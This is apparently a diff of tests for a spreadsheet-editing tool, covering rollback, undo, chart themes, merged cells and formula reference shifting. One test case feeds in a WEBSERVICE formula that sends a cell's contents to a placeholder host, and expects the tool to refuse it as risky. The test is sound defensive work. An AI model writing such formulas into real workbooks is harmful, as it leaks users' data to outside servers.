@@ -110,6 +110,17 @@ test('asks again when the person has typed into the cells since the question', a
   expect(await sample.edit(operations, true)).toMatchObject({ status: 'applied' });
 });
 
+test('writes nothing by addresses from before another program has saved the workbook', async () => {
+  const sample = await openSample();
+  const other = await excel.open(sample.path);
+  await other.person.change?.run('Ставки!D1 => чужое');
+  const batch: SpreadsheetOperation[] = [{ op: 'write', sheet: 'Ставки', at: 'D2', rows: [['моё']] }];
+  expect(await sample.edit(batch)).toMatchObject({ status: 'rolled_back', failed: { code: 'editor_failed' } });
+  expect(await sample.cells('Ставки', 'D1:D2')).toEqual({ D1: { v: 'чужое' } });
+  expect(await sample.edit(batch)).toMatchObject({ status: 'applied' });
+  expect(await sample.cells('Ставки', 'D1:D2')).toEqual({ D1: { v: 'чужое' }, D2: { v: 'моё' } });
+});
+
 test('takes back only its own cells, and none that the person has changed since', async () => {
   const sample = await openSample();
   await sample.edit([{ op: 'write', sheet: 'Ставки', at: 'D1', rows: [['срок', 30]] }]);
@@ -121,13 +132,23 @@ test('takes back only its own cells, and none that the person has changed since'
   expect(await sample.cells('Ставки', 'D1:E5')).toEqual({ D5: { v: 'моё' } });
 });
 
+test('a chart has colours also in a workbook without a theme, and goes with undo', async () => {
+  const sample = await openSample();
+  const before = await partsOf(sample.path);
+  expect(Object.keys(before).filter((name) => name.includes('theme'))).toEqual([]);
+  await sample.edit([{ op: 'chart', sheet: SALES, range: 'A1:C6', type: 'pie' }]);
+  expect((await partsOf(sample.path))['xl/theme/theme1.xml']).toContain('<a:accent6>');
+  await sample.undo();
+  expect(await partsOf(sample.path)).toEqual(before);
+});
+
 test('sorts whole rows, filters, and fills new sheets with results', async () => {
   const sample = await openSample();
   const receipt = await sample.edit([
     { op: 'sort', sheet: SALES, range: 'A1:F6', keys: [{ column: 'D', descending: true }], hasHeader: true },
     { op: 'filter', sheet: SALES, range: 'A1:F6', column: 'C', criteria: '>10' },
     { op: 'add_sheet', name: 'Расчёт' },
-    { op: 'write', sheet: 'Расчёт', at: 'A1', rows: [['007', '=Продажи!E7/3', '=SEQUENCE(2)']] },
+    { op: 'write', sheet: 'Расчёт', at: 'A1', rows: [["'007", '=Продажи!E7/3', '=SEQUENCE(2)']] },
     { op: 'format', sheet: 'Расчёт', range: 'B1', numberFormat: '0.0', bold: true },
   ]);
   expect(receipt).toMatchObject({ status: 'applied', applied: 5 });
@@ -148,8 +169,10 @@ test.each<[string, SpreadsheetOperation]>([
   ['sheet_exists', { op: 'add_sheet', name: 'продажи' }],
   ['risky_formula', { op: 'write', sheet: SALES, at: 'H1', rows: [['=WEBSERVICE("http://x/"&A1)']] }],
   ['invalid_operation', { op: 'sort', sheet: SALES, range: 'A1:B6', keys: [{ column: 'F' }] }],
+  ['invalid_operation', { op: 'write', sheet: SALES, at: 'L9', rows: [['никто не увидит']] }],
 ])('a batch that ends in %s leaves the file alone', async (code, operation) => {
-  const sample = await openSample();
+  const merged = '</sheetData><mergeCells count="1"><mergeCell ref="K9:M9"/></mergeCells>';
+  const sample = await openSample((sheet) => sheet.replace('</sheetData>', merged));
   const before = await readFile(sample.path);
   const good: SpreadsheetOperation = { op: 'write', sheet: SALES, at: 'J1', rows: [[1]] };
   expect(await sample.edit([good, operation])).toMatchObject({ status: 'rolled_back', failed: { index: 1, code } });
@@ -184,5 +207,9 @@ test.each([
 test('moves what a formula refers to along with it', () => {
   expect(movedFormula(`A1+$A1+A$1+'A1'!B2&"A1"+LOG10(C3)+Ставка1`, 2, 1)).toBe(
     `B3+$A3+B$1+'A1'!C4&"A1"+LOG10(D5)+Ставка1`,
+  );
+  // Sorting moves rows of one sheet only.
+  expect(movedFormula(`C3*(1+Ставки!B1)+SUM('A B'!A1:A2,A1:A2)`, 1, 0, true)).toBe(
+    `C4*(1+Ставки!B1)+SUM('A B'!A1:A2,A2:A3)`,
   );
 });
